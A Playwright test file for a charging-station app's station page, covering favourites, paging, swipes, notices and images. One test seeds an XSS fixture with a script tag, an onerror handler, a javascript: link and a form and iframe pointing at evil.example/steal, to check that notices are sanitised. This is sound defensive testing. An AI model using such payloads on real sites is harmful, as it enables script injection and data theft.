import type { Page } from '@playwright/test'

import { answersIn, coveringLink, expect, expectInWebViewer, reachableAtCentre, signIn, test, toastShown, topPage, type Standin } from './fixtures'

/**
 * Serves both as the route in the address and as the expected data-page value, so its spelling has
 * to match the app's exactly.
 */
const STATION = 'pages/home/station-list/staion-detail/index'
/**
 * Pages underneath can stay in the document, so the visible filter keeps their elements out of the
 * matches. A locator is looked up anew at each use, which lets the helpers survive redraws and
 * navigation.
 */
const station = (page: Page) => page.locator(`[data-page="${STATION}"]:visible`)
const cards = (page: Page) => station(page).locator('.lc-piles__card')
const lockCards = (page: Page) => station(page).locator('.lc-locks__card')
const footer = (page: Page) => station(page).locator('.lc-list-footer')
const activeTab = (page: Page) => station(page).locator('.van-tab--active')

/** A station notice whose markup tries to run script, post a form and frame another site. */
const HOSTILE_NOTICE =
  '<p>系统升级期间请留意以下事项。</p>' +
  '<script>window.__noticeScript = true; alert("script")</script>' +
  '<img src="" onerror="window.__noticeScript = true; alert(\'onerror\')">' +
  '<p><a href="javascript:alert(\'link\')">查看详情</a></p>' +
  '<form action="https://evil.example/steal"><input name="card"></form>' +
  '<iframe src="https://evil.example/frame"></iframe>'

/**
 * The first goto loads the app on its home tab. The second differs only in the hash, so it moves
 * within the running app and leaves an entry behind the station for going back.
 */
async function openStation(page: Page, stationId: number | string) {
  await page.goto('/')
  await page.goto(`/#/${STATION}?station_id=${stationId}`)
  await expect(topPage(page)).toHaveAttribute('data-page', STATION)
}

async function scrollToBottom(page: Page) {
  // as a finger would: away from the end first, so that reaching it again counts
  await station(page)
    .locator('.lc-page__body')
    .evaluate(async (el) => {
      // Stops 400 px short of the end, or at 0 on a short page. With a scrollHeight of 2000 and a
      // clientHeight of 700, the first stop is 900 and the end is 1300.
      el.scrollTo(0, Math.max(0, el.scrollHeight - el.clientHeight - 400))
      // Two scrolls in one go could reach the page as a single scroll event, so the pause lets the
      // first position be noticed on its own.
      await new Promise((resolve) => setTimeout(resolve, 50))
      // scrollHeight lies beyond the last possible position, and the browser clamps it to the real
      // end.
      el.scrollTo(0, el.scrollHeight)
    })
}

/** A finger moves across the tabs (the control listens to touches only). */
async function swipe(page: Page, dx: number, dy = 0) {
  // once the tab has drawn what it asked for: a slow answer's loading indicator masks the page
  await answersIn(page)
  await expect(page.locator('.van-toast--loading')).toBeHidden()
  // over the tab's content: a drag on the scrollable tab bar itself would scroll the bar
  await station(page).locator('.lc-station-tabs .van-tabs').scrollIntoViewIfNeeded()
  const bar = (await station(page).locator('.lc-station-tabs .van-tabs').boundingBox())!
  // Playwright's own touchscreen offers taps but no drag, so the touches are sent over the
  // DevTools protocol, which ties this helper to Chromium.
  const cdp = await page.context().newCDPSession(page)
  // The finger starts in the middle of the width and 60 px below the measured element.
  const [x, y] = [bar.x + bar.width / 2, bar.y + bar.height + 60]
  await cdp.send('Input.dispatchTouchEvent', { type: 'touchStart', touchPoints: [{ x, y }] })
  // The way is covered in two moves, as a drag gives several positions: swipe(page, -120) passes x
  // - 60 and then x - 120. A negative dx moves the finger left, towards the next tab.
  await cdp.send('Input.dispatchTouchEvent', { type: 'touchMove', touchPoints: [{ x: x + dx / 2, y: y + dy / 2 }] })
  await cdp.send('Input.dispatchTouchEvent', { type: 'touchMove', touchPoints: [{ x: x + dx, y: y + dy }] })
  // A touch end lists the fingers still on the screen, so the list has to be empty.
  await cdp.send('Input.dispatchTouchEvent', { type: 'touchEnd', touchPoints: [] })
  await cdp.detach()
}

/**
 * Paths in the log carry no /api prefix and are matched whole. The log covers everything sent so
 * far in the test, so lengths taken from it are totals and not the calls since the last step.
 */
const requests = async (standin: Standin, path: string) => (await standin.log()).filter((r) => r.path === path)

test.describe('from the home list', () => {
  // WGS-84, about a kilometre from 澜驰钱江新城充电站 in Hangzhou
  test.use({ geolocation: { latitude: 30.2455, longitude: 120.2075 }, permissions: ['geolocation'] })

  test('a station row opens the station with its pictures, address, figures, tags and price; a picture opens the preview', async ({
    page,
    standin,
  }) => {
    await page.goto('/')
    await page.locator('.van-dialog', { hasText: '需要获取您的定位权限' }).getByRole('button', { name: '同意' }).click()
    const home = page.locator('[data-page="pages/home/index"]')
    await home.locator('.station-row', { hasText: '澜驰钱江新城充电站' }).locator('.station-row__name').click()
    await expect(topPage(page)).toHaveAttribute('data-page', STATION)

    const top = station(page)
    await expect(top.locator('.lc-nav__title')).toHaveText('澜驰钱江新城充电站')
    await expect(top.locator('.lc-station__address-line')).toHaveText('浙江省杭州市上城区富春路290号')
    await expect(top.locator('.lc-station__address-detail')).toHaveText('(钱江国际时代广场地下二层B区)')
    // The exact distance depends on the coordinate conversion, so only its form is fixed: two
    // decimals and the unit, as in 1.05km.
    await expect(top.locator('.lc-station__distance')).toHaveText(/^\d+\.\d\dkm$/)
    await expect(top.locator('.lc-station__tag')).toHaveText(['24小时营业', '免费停车', '休息室'])
    // A list of texts has to match in number and order, so an extra, missing or swapped figure
    // fails as well.
    await expect(top.locator('.lc-station__figure-value')).toHaveText(['1/3', '1/4', '120kW'])
    await expect(top.locator('.lc-station__price')).toHaveText(/^￥\d+\.\d{4}$/)
    await expect(top.locator('.lc-station__picture')).toHaveCount(2)
    // the detail was asked with the phone's position, in GCJ-02
    const [detail] = await requests(standin, '/station/get')
    // The logged body holds its values as text, so the id is compared with '1', and the longitude
    // goes through Number before it is compared.
    expect(detail.body).toMatchObject({ station_id: '1', map_type: 'amap' })
    expect(Number(detail.body.longitude)).toBeGreaterThan(120.2)

    await top.locator('.van-swipe-item').first().click()
    await expect(page.locator('.van-image-preview')).toBeVisible()
    await expect(page.locator('.van-image-preview__index')).toHaveText('1 / 2')
    await page.locator('.van-image-preview__close-icon').click()
    await expect(page.locator('.van-image-preview')).toBeHidden()

    // navigation hands the station to the map chooser
    await top.locator('.lc-station__nav').click()
    await expect(page.locator('.van-action-sheet')).toContainText('选择地图')
    await page.locator('.van-action-sheet__cancel').click()
  })
})

test.describe('on a station', () => {
  test.use({ locationQuestion: 'hold' })

  test('a station without pictures shows the default picture; signed out, the star opens the sign-in page and sends nothing', async ({
    page,
    standin,
  }) => {
    await openStation(page, 3)
    await expect(station(page).locator('.lc-station__picture')).toHaveAttribute('src', /\/static\/images\/station-logo\.jpg$/)
    await expect(station(page).locator('.lc-station__picture')).toHaveJSProperty('complete', true)
    // This reads the width once without retrying, which works only because the line before has
    // waited for the image to finish. The width tells a drawn picture from a failed one.
    expect(await station(page).locator('.lc-station__picture').evaluate((img: HTMLImageElement) => img.naturalWidth)).toBeGreaterThan(0)
    await expect(station(page).locator('.lc-station__tags')).toHaveCount(0)

    await station(page).locator('.lc-station__star').click()
    await expect(topPage(page)).toHaveAttribute('data-page', 'pages/login/index')
    // The log is read after the sign-in page has appeared, when the tap has already had its
    // effect.
    expect(await requests(standin, '/collection/save')).toHaveLength(0)
  })

  test('a suspended station shows its notice over the page until it is dismissed', async ({ page }) => {
    await openStation(page, 4)
    const notice = page.locator('.lc-offline')
    await expect(notice).toContainText('暂停使用')
    await page.getByText('我知道了').click()
    await expect(notice).toBeHidden()
    // The station's name shows that the page beneath the notice was loaded and is usable once the
    // notice has gone.
    await expect(station(page).locator('.lc-nav__title')).toHaveText('澜驰城西银泰充电站')
  })

  test('the activity slider shows the station_pile activities of this station', async ({ page, standin }) => {
    // seeded: 501 for every station, 502 for station 1 only
    await openStation(page, 1)
    await expect(station(page).getByTestId('activity-module').locator('.activity-module__slide')).toHaveCount(2)
    // The way here leads through the home tab, so the log may hold banner requests for other
    // positions. The comparison with a list of one also shows that this slider asked exactly once.
    const asked = (await requests(standin, '/banner/list')).filter((r) => r.body.position === 'station_pile')
    expect(asked.map((r) => r.body)).toEqual([expect.objectContaining({ station_id: '1', is_page: '0' })])
    await page.goto(`/#/${STATION}?station_id=2`)
    // Waiting for the new name first keeps the slides of station 1 from being counted for station
    // 2.
    await expect(station(page).locator('.lc-nav__title')).toHaveText('澜驰滨江物联网街充电站')
    await expect(station(page).getByTestId('activity-module').locator('.activity-module__slide')).toHaveCount(1)
  })

  test('favourite a station and take it back; the mark stays across a reload', async ({ page, standin }) => {
    const session = await standin.session('13912345678')
    await signIn(page, session)
    await openStation(page, 2)
    const star = station(page).locator('.lc-station__star')
    await expect(station(page).locator('.lc-nav__title')).toHaveText('澜驰滨江物联网街充电站')
    await expect(star).not.toHaveClass(/lc-station__star--on/)

    await star.click()
    // The second tap comes before the first one's toast is awaited. The pair must end as one save
    // and leave the star on, not as a save followed by a cancel.
    await star.click()
    await toastShown(page, '收藏成功')
    await expect(star).toHaveClass(/lc-station__star--on/)
    const saves = await requests(standin, '/collection/save')
    expect(saves).toHaveLength(1)
    expect(saves[0].body).toMatchObject({ station_id: '2', collection_type: '1' })

    // the user reloads once the page has its answers, so no request is cut off
    await answersIn(page)
    await page.reload()
    // After the reload nothing is left of the page's earlier state in memory, so a lit star comes
    // from what was stored.
    await expect(station(page).locator('.lc-station__star')).toHaveClass(/lc-station__star--on/)
    await station(page).locator('.lc-station__star').click()
    await toastShown(page, '已取消收藏')
    await expect(station(page).locator('.lc-station__star')).not.toHaveClass(/lc-station__star--on/)
    // The total covers the whole test, so a single cancel also shows that the double tap above
    // sent none.
    expect(await requests(standin, '/collection/cancel')).toHaveLength(1)
  })

  test('piles and locks page to the end, the filter narrows the piles, swipes move across the tabs, a lock opens its page', async ({
    page,
  }) => {
    await openStation(page, 5)
    // The station has 35 piles and they come 15 at a time, hence 15, 30 and 35. The last page is
    // short, and the footer then changes to its closing text.
    await expect(cards(page)).toHaveCount(15)
    await expect(footer(page)).toHaveText('加载更多')
    await scrollToBottom(page)
    await expect(cards(page)).toHaveCount(30)
    await scrollToBottom(page)
    await expect(cards(page)).toHaveCount(35)
    await expect(footer(page)).toHaveText('没有更多了')
    await expect(cards(page).filter({ hasText: '充电中' })).toHaveCount(0)
    await expect(cards(page).locator('.lc-piles__soc')).not.toHaveCount(0)

    await station(page).locator('.lc-piles__counter', { hasText: '空闲' }).click()
    // Fourteen piles fit in one page of 15, so the narrowed list is complete without scrolling and
    // the footer says so at once.
    await expect(cards(page)).toHaveCount(14)
    await expect(cards(page).locator('.lc-piles__state')).toHaveText(Array(14).fill('空闲'))
    await expect(footer(page)).toHaveText('没有更多了')

    // The last name appears twice on purpose: the fifth swipe finds no further tab and must stay
    // there instead of wrapping round to the first.
    for (const name of ['价格', '地锁', '设施', '公告', '公告']) {
      await swipe(page, -120)
      await expect(activeTab(page)).toHaveText(name)
    }
    // A short drag of 40 px, then one of 120 px that also drifts 80 px down; after the pair the
    // last tab is still the active one.
    await swipe(page, 40)
    await swipe(page, -120, 80)
    await expect(activeTab(page)).toHaveText('公告')
    // Two swipes the other way end on the locks tab, which the rest of the test needs open.
    for (const name of ['设施', '地锁']) {
      await swipe(page, 120)
      await expect(activeTab(page)).toHaveText(name)
    }

    // The locks page in the same way with 33 in all: 15, 30, then the remaining 3.
    await expect(lockCards(page)).toHaveCount(15)
    await expect(lockCards(page).first()).toContainText('DS0101')
    await expect(lockCards(page).first()).toContainText('泊位编号：P4-001')
    await scrollToBottom(page)
    await expect(lockCards(page)).toHaveCount(30)
    await scrollToBottom(page)
    await expect(lockCards(page)).toHaveCount(33)
    await expect(footer(page)).toHaveText('没有更多了')
    // nth counts from zero, so this is the third lock. The first is DS0101, and the address is
    // expected to carry id 103.
    await lockCards(page).nth(2).click()
    await expect(topPage(page)).toHaveAttribute('data-page', 'pages/lock-detail/index')
    expect(page.url()).toContain('id=103')
    expect(page.url()).toContain('code_type=3')
  })

  test('a pile opened from its card and plugged in there shows its new state on the card and the counters once back', async ({
    page,
    standin,
  }) => {
    await openStation(page, 1)
    // Looked up again at each use, so after the return from the pile's page the same variable
    // reads the card as it is then.
    const first = cards(page).first()
    await expect(first.locator('.lc-piles__code')).toHaveText('100101')
    await expect(first.locator('.lc-piles__state')).toHaveText('空闲')
    // The second counter, read before the change so that the step from 1 to 2 can be put down to
    // the plug.
    await expect(station(page).locator('.lc-piles__counter').nth(1)).toHaveText('已连接 1')
    await first.click()
    await expect(topPage(page)).toHaveAttribute('data-page', 'pages/pile/nav-detail/index')
    await expect(topPage(page).locator('.lc-pile__value').first()).toHaveText('100101')

    // The state changes on the server alone and nothing is tapped in the page, so the new text on
    // the card has to come from data the app fetches itself.
    await standin.charge({ action: 'plug', pile_id: 101 })
    await page.goBack()
    await expect(topPage(page)).toHaveAttribute('data-page', STATION)
    await expect(first.locator('.lc-piles__state')).toHaveText('已连接')
    await expect(station(page).locator('.lc-piles__counter').nth(1)).toHaveText('已连接 2')
    // The refreshed card keeps its place: all seven are still there, in the same order and without
    // duplicates.
    await expect(cards(page).locator('.lc-piles__code')).toHaveText(['100101', '100102', '100103', '100104', '100105', '100106', '100107'])
    const details = await requests(standin, '/pile/get')
    // The newest detail request is for pile 101, the one that was opened. Its id differs from the
    // code 100101 printed on the card.
    expect(details.at(-1)?.body).toMatchObject({ pile_id: '101' })
  })

  test('notices load ten at a time at a tap, fold out, and the hostile one runs nothing and keeps only its text', async ({ page, standin }) => {
    // the third notice, as a careless editor could let it through
    await standin.seed('station_notices', [
      { notice_id: 3, station_id: 1, notice_title: '系统升级公告', notice_time: Date.now() - 2 * 86_400_000, notice_content: HOSTILE_NOTICE },
    ])
    const dialogs: string[] = []
    const foreign: string[] = []
    // Once a dialog listener is registered, Playwright leaves closing to it, and an unanswered
    // alert would block the page. The message is kept first, so the final check can show what
    // appeared.
    page.on('dialog', (dialog) => {
      dialogs.push(dialog.message())
      void dialog.dismiss()
    })
    page.on('request', (request) => {
      // Both listeners are attached before the station opens, so requests made while the notices
      // are being drawn are recorded too.
      if (!request.url().startsWith('http://127.0.0.1')) foreign.push(request.url())
    })
    await openStation(page, 1)
    await station(page).getByRole('tab', { name: '公告' }).click()
    const notices = station(page).locator('.lc-notice')
    await expect(notices).toHaveCount(10)
    // This footer's text differs from the one under the piles: the notices wait for a tap, and 23
    // of them arrive as 10, 20 and 23.
    await expect(footer(page)).toHaveText('点击加载更多')
    await footer(page).click()
    await expect(notices).toHaveCount(20)
    await footer(page).click()
    await expect(notices).toHaveCount(23)
    await expect(footer(page)).toHaveText('没有更多了')

    const long = notices.first()
    await expect(long.locator('.lc-notice__title')).toHaveText('充电注意事项更新')
    await expect(long.locator('.lc-notice__time')).toHaveText(/^\d{4}-\d\d-\d\d \d\d:\d\d:00$/)
    // Measured while folded, since the same element grows in place and the old height could not be
    // read afterwards.
    const folded = (await long.locator('.lc-notice__content').boundingBox())!.height
    await long.getByRole('button', { name: '展开阅读全文' }).click()
    // The button changes its label when the text is open, so waiting for it keeps the second
    // measurement from being taken too early.
    await expect(long.getByRole('button', { name: '收起' })).toBeVisible()
    expect((await long.locator('.lc-notice__content').boundingBox())!.height).toBeGreaterThan(folded * 2)

    const hostile = notices.filter({ hasText: '系统升级公告' }).locator('.lc-notice__content')
    await expect(hostile).toContainText('系统升级期间请留意以下事项。')
    await expect(hostile).toContainText('查看详情')
    // Runs inside the page, where the flag and the drawn elements live. It returns three findings:
    // how many unwanted elements are left, which attributes are handlers or carry javascript: or
    // data: values, and whether the script flag was set. Each attribute is tested as name=value,
    // so onerror=... is caught by its first two letters. A flag that was never set counts as
    // false.
    const left = await hostile.evaluate((el) => ({
      dangerous: el.querySelectorAll('script, form, input, iframe, frame, object, embed').length,
      attributes: [...el.querySelectorAll('*')].flatMap((node) =>
        [...node.attributes].map((a) => `${a.name}=${a.value}`).filter((a) => /^on/i.test(a) || /javascript:|data:/i.test(a)),
      ),
      ran: (window as unknown as { __noticeScript?: boolean }).__noticeScript ?? false,
    }))
    expect(left).toEqual({ dangerous: 0, attributes: [], ran: false })
    // The words of the link are still there to tap, and the tap must neither leave the station nor
    // raise a dialog. The two recorded lists are compared afterwards, so they cover this tap as
    // well.
    await hostile.getByText('查看详情').click()
    await expect(topPage(page)).toHaveAttribute('data-page', STATION)
    expect(dialogs).toEqual([])
    expect(foreign).toEqual([])
  })

  test('a notice whose link would cover the whole page keeps it in its text: the back arrow works, the link opens in the web view', async ({
    page,
    standin,
    baseURL,
  }) => {
    // The link needs a full address, so the path is resolved against the test server's origin.
    const target = new URL('/api/article-page/2', baseURL).href
    await standin.seed('station_notices', [
      { station_id: 2, notice_title: '限时优惠', notice_time: Date.now(), notice_content: `<p>本站充电八折。</p>${coveringLink(target, '查看活动')}` },
    ])
    await openStation(page, 2)
    await station(page).getByRole('tab', { name: '公告' }).click()
    const notice = station(page).locator('.lc-notice', { hasText: '限时优惠' })
    await expect(notice).toContainText('查看活动')
    // Taken before the tap, while the address is still that of the station page, and handed to the
    // viewer check for comparison.
    const app = new URL(page.url())
    const back = station(page).locator('.van-nav-bar__left')
    // once the loading mask of a slow answer has gone, as a user waits for it
    await expect.poll(() => reachableAtCentre(back), { message: 'back arrow reachable' }).toBe(true)

    await notice.getByRole('link', { name: '查看活动' }).click()
    const viewer = await expectInWebViewer(page, target, app)
    // The way back takes two steps: the viewer's arrow returns to the station, and the station's
    // own arrow then leaves it.
    await viewer.locator('.van-nav-bar__left').click()
    await expect(topPage(page)).toHaveAttribute('data-page', STATION)
    await back.click()
    await expect(topPage(page)).not.toHaveAttribute('data-page', STATION)
  })

  test('a station of 300 piles keeps only the rows asked for in the page', async ({ page, standin }) => {
    await standin.seed('stations', [{ station_id: 60, station_name: '澜驰大型测试站', longitude: 120.2, latitude: 30.3, city_id: 330200 }])
    // Each pile gets its own id and code from its index: i = 7 gives pile 60008 with code 900007,
    // the number padded to five digits.
    await standin.seed(
      'piles',
      Array.from({ length: 300 }, (_, i) => ({
        pile_id: 60001 + i,
        station_id: 60,
        pile_sn: `LT${60001 + i}`,
        pile_code: `9${String(i).padStart(5, '0')}`,
        qr_text: `https://qr.lanchi-charge.cn/p?sn=LT${60001 + i}`,
        order_num: i + 1,
        pile_status: 1,
      })),
    )
    await openStation(page, 60)
    await expect(cards(page)).toHaveCount(15)
    for (const held of [30, 45]) {
      await scrollToBottom(page)
      await expect(cards(page)).toHaveCount(held)
    }
    // With 45 of 300 piles shown the list is far from its end, so the footer still offers more.
    await expect(footer(page)).toHaveText('加载更多')
    // Counts over the whole document and not only the visible station page, so cards held in a
    // hidden page would raise the number.
    expect(await page.locator('.lc-piles__card').count()).toBe(45)
  })

  test('the facilities tab draws each picture at its own size, several to a row, a wide one no wider than the tab', async ({ page, standin }) => {
    // Opens the facilities tab, waits until its pictures are loaded, and returns the usable width
    // of the tab with each picture's drawn box and natural size. Both cases below measure through
    // it.
    const drawn = async () => {
      await station(page).getByRole('tab', { name: '设施' }).click()
      const pictures = station(page).locator('.lc-facilities__picture img')
      // all() does not wait, and over an empty list the loop below would pass without checking
      // anything, so at least one picture must exist first.
      await expect(pictures).not.toHaveCount(0)
      // Natural sizes read 0 until an image has loaded, so the measurements have to wait for this.
      for (const picture of await pictures.all()) await expect(picture).toHaveJSProperty('complete', true)
      // clientWidth includes the padding, so both sides are taken off: 375 px with 16 px at each
      // side leaves 343 px.
      const row = await station(page)
        .locator('.lc-facilities')
        .evaluate((el) => el.clientWidth - parseFloat(getComputedStyle(el).paddingLeft) - parseFloat(getComputedStyle(el).paddingRight))
      // The boxes are read in one call, so they belong to the same layout and their top edges can
      // be compared.
      const boxes = await pictures.evaluateAll((imgs) =>
        (imgs as HTMLImageElement[]).map((img) => {
          const box = img.getBoundingClientRect()
          return { width: box.width, height: box.height, top: box.top, natural: [img.naturalWidth, img.naturalHeight] }
        }),
      )
      return { row, boxes }
    }

    // the seeded station's three 48 px pictures
    await openStation(page, 1)
    const small = await drawn()
    // Each drawn size must equal the picture's natural one, so a 48 px picture is expected as 48
    // by 48.
    expect(small.boxes.map((b) => [b.width, b.height])).toEqual(small.boxes.map((b) => b.natural))
    // A single distinct top edge means that the pictures share one row.
    expect(new Set(small.boxes.map((b) => b.top)).size).toBe(1)

    // a photo wider than the phone comes down to the tab's width and keeps its proportions
    const photo = '/api/static/images/station-61-a.png'
    const icon = '/api/static/images/facility-wc.png'
    // The pictures are given as one comma-separated text. Their order is kept on the page, so the
    // photo is the first box and the icon the second.
    await standin.seed('stations', [{ station_id: 61, station_name: '澜驰设施测试站', longitude: 120.2, latitude: 30.3, city_id: 330200, station_facility: `${photo},${icon}` }])
    await openStation(page, 61)
    const [wide, wc] = (await drawn()).boxes
    // Makes sure that the photo really is wider than the tab; otherwise the limit on the next line
    // would hold without any scaling.
    expect(wide.natural[0]).toBeGreaterThan(small.row)
    // The half pixel allows for fractional layout widths.
    expect(wide.width).toBeLessThanOrEqual(small.row + 0.5)
    // Compares the proportions to within 0.005, so a photo squeezed only in its width would fail.
    expect(wide.height / wide.width).toBeCloseTo(wide.natural[1] / wide.natural[0], 2)
    expect([wc.width, wc.height]).toEqual(wc.natural)
  })

  test('the scan button asks for the camera once, then opens the scanner', async ({ page }) => {
    await openStation(page, 1)
    // The camera consent is not stored beforehand in this test, so the tap brings up the question,
    // and the scanner opens only after its button is pressed.
    await station(page).getByRole('button', { name: '扫码充电' }).click()
    const dialog = page.locator('.van-dialog', { hasText: '需要打开相机或读取设备文件或申请存储权限' })
    await expect(dialog).toBeVisible()
    await dialog.getByRole('button').click()
    await expect(topPage(page)).toHaveAttribute('data-page', 'pages/components/scan-code/index')
  })
})
